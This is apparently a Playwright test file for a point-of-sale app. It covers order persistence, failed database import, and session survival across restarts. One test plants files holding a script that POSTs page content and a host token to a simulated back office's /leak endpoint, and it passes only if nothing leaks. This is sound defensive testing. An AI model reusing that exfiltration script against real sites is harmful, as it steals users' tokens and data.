import fs from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import Database from 'better-sqlite3';
import type { Page } from '@playwright/test';
import type { App } from '../src/app';
import os from 'node:os';
import { startBackOffice } from '../sim/backoffice/back-office-simulator';
import { startHost } from '../src/host/host';
import { expect, flowLanSettings, platformOf, test } from './fixtures';
import { acknowledgeFirstStart, signIn, startupSettled } from './first-start';

interface PosWindow {
  __pos: { app: App };
}

const BASE_DOCUMENT = path.join(path.dirname(path.dirname(fileURLToPath(import.meta.url))), 'src', 'data', 'fixtures', 'db2024.json');
const baseDocument = () => JSON.parse(fs.readFileSync(BASE_DOCUMENT, 'utf8')) as { tables: { name: string }[] };
const DB_FILE = 'quillon-dbSQLite.db';

/** Waits until the page's database is open and migrated. */
async function databaseReady(page: Page): Promise<void> {
  await page.waitForFunction(() => {
    const db = (window as unknown as PosWindow).__pos.app.databaseService;
    return db.mdb !== undefined && db.mDbReady.value;
  });
}

test.describe('data written through the app', () => {
  test('an order row written in the page is still there after the host restarts', async ({ page, host }) => {
    await startupSettled(page);
    await databaseReady(page);
    const id = await page.evaluate(async () => {
      const { app } = (window as unknown as PosWindow).__pos;
      const order = {
        ...app.objectsService.createOrder(),
        items: [{ ...app.objectsService.createOrderItem(), itemId: 3, name: 'Nasi Lemak', price: 12.5, count: 2, line: 1 }],
        amountDue: 25,
        dailyId: 17,
      };
      return (await app.orderStore.addOrder(order)).changes.lastId;
    });
    expect(id).toBeGreaterThan(0);

    await host.restart();
    expect(await platformOf(page)).toBe('android');
    await databaseReady(page);
    const rows = await page.evaluate(
      (orderId) => (window as unknown as PosWindow).__pos.app.databaseService.mdb!.query('SELECT dailyId, amountDue, items FROM tb_orders WHERE id = ?', [orderId]),
      id,
    );
    expect(rows).toHaveLength(1);
    expect(rows[0]).toMatchObject({ dailyId: 17, amountDue: 25 });
    expect(JSON.parse(String(rows[0].items))[0]).toMatchObject({ name: 'Nasi Lemak', count: 2 });
  });
});

test.describe('a first start whose import fails', () => {
  test('leaves no database, and the restart downloads again and reaches the login page with every base table', async ({
    host,
    backOffice,
    context,
  }) => {
    const good = baseDocument();
    const broken = { ...good, tables: [...good.tables, { name: 'tb_broken', schema: [{ column: 'id', value: 'INTEGER' }], values: [[1, 2]] }] };
    backOffice.handle('GET', '/db2024.json', () => ({ json: broken }));
    const page = await context.newPage();
    host.pages.add(page);
    await page.goto(host.url);
    expect(await platformOf(page)).toBe('android');

    const failed = page.locator('ion-alert', { hasText: 'Please restart App!!' });
    await expect(failed).toContainText('Database setup failed');
    await failed.getByRole('button', { name: 'OK' }).click();
    expect(fs.readdirSync(host.dataDir).filter((f) => f.startsWith(DB_FILE))).toEqual([]);

    backOffice.handle('GET', '/db2024.json', () => ({ json: good }));
    await host.restart();
    await acknowledgeFirstStart(page);
    await expect(page.getByTestId('login-page')).toBeVisible();
    expect(backOffice.requests.filter((r) => r.path === '/db2024.json')).toHaveLength(2);

    const file = new Database(path.join(host.dataDir, DB_FILE), { readonly: true });
    const tables = file.prepare("SELECT name FROM sqlite_master WHERE type = 'table'").pluck().all() as string[];
    file.close();
    for (const table of good.tables) expect(tables).toContain(table.name);
    expect(tables).not.toContain('tb_broken');
  });
});

test.describe('files a peer may have planted in the file store', () => {
  test('cannot run as the app page, read its token or be framed by it', async ({ page, host, backOffice, context }) => {
    await startupSettled(page);
    // Each would tell the back office the page's token if its script ran on the host's origin.
    const leak = `<!doctype html><html><body><script>
      fetch('/').then((r) => r.text()).then((t) =>
        fetch(${JSON.stringify(`${backOffice.url}/leak`)}, { method: 'POST', mode: 'no-cors', body: t.slice(0, 4000) }));
      try { fetch(${JSON.stringify(`${backOffice.url}/leak-parent`)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(parent.__POS_HOST__) }); } catch (e) {}
    </script></body></html>`;
    const files = path.join(host.dataDir, 'files');
    for (const name of ['evil.html', 'evil.png', 'evil.svg']) fs.writeFileSync(path.join(files, name), leak);

    // Framed by the app page itself.
    await page.evaluate(() => {
      for (const name of ['evil.html', 'evil.png']) {
        const frame = document.createElement('iframe');
        frame.src = `/files/data/${name}`;
        document.body.appendChild(frame);
      }
    });
    // Opened on their own, as a link would open them.
    const other = await context.newPage();
    await other.goto(`${host.url}files/data/evil.png`);
    // Offered as a download, never shown as a page; the wait is bounded so a shown page fails below.
    const download = other.waitForEvent('download', { timeout: 3000 }).catch(() => undefined);
    await other.goto(`${host.url}files/data/evil.html`).catch(() => undefined);
    await download;

    await page.waitForTimeout(1500);
    expect(backOffice.requests.filter((r) => r.path.startsWith('/leak'))).toEqual([]);
    await other.close();
  });
});

test.describe('a restart of the host and its simulator, as npm start does it', () => {
  test('opens on the Home page, still signed in', async ({ context }) => {
    const repo = path.dirname(path.dirname(fileURLToPath(import.meta.url)));
    const dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'pos-e2e-restart-'));
    const lan = await flowLanSettings();
    // What npm start does: the simulator keeps its token in the data folder, the host serves the page.
    const start = async (port: number) => {
      const backOffice = await startBackOffice({ stateFile: path.join(dataDir, 'backoffice-sim.json') });
      const addresses = Object.fromEntries(
        ['API_BASE_URL', 'RESOURCE_BASE_URL', 'MENU_IMAGE_URL', 'MENU_THUMB_URL', 'WEB_BASE_URL'].map((key) => [key, backOffice.url]),
      );
      const host = await startHost({
        port,
        dataDir,
        distDir: path.join(repo, 'dist'),
        assetsDir: path.join(repo, 'assets'),
        env: {},
        // The shop's card terminal is on: it is pointed at loopback, never at its default address.
        settings: { ...addresses, ...lan, EXPOSE_TEST_HOOKS: true, CARD_TERMINAL_DEFAULT_IP: '127.0.0.1' },
      });
      return { backOffice, host, stop: () => Promise.all([host.close(), backOffice.close()]) };
    };
    let run = await start(0);
    try {
      const page = await context.newPage();
      await page.goto(run.host.url);
      await acknowledgeFirstStart(page);
      await signIn(page, run.backOffice.signIn.id, run.backOffice.signIn.password);

      const port = run.host.port;
      await run.stop();
      run = await start(port);
      await page.goto(run.host.url);
      await expect(page.getByTestId('home-page')).toBeVisible();
      // The Home page's first call with the kept token is answered, not refused as "Expired Token".
      const reply = await page.evaluate(() => {
        const { app } = (window as unknown as PosWindow).__pos;
        return new Promise((resolve) => app.restApiService.get('/OnlineOrder/count', app.authService.getAccessToken()).subscribe(resolve));
      });
      expect(reply).toMatchObject({ status: true });
      await expect(page.getByTestId('home-page')).toBeVisible();
      await expect(page.getByTestId('login-page')).toHaveCount(0);
    } finally {
      await run.stop();
      fs.rmSync(dataDir, { recursive: true, force: true });
    }
  });
});
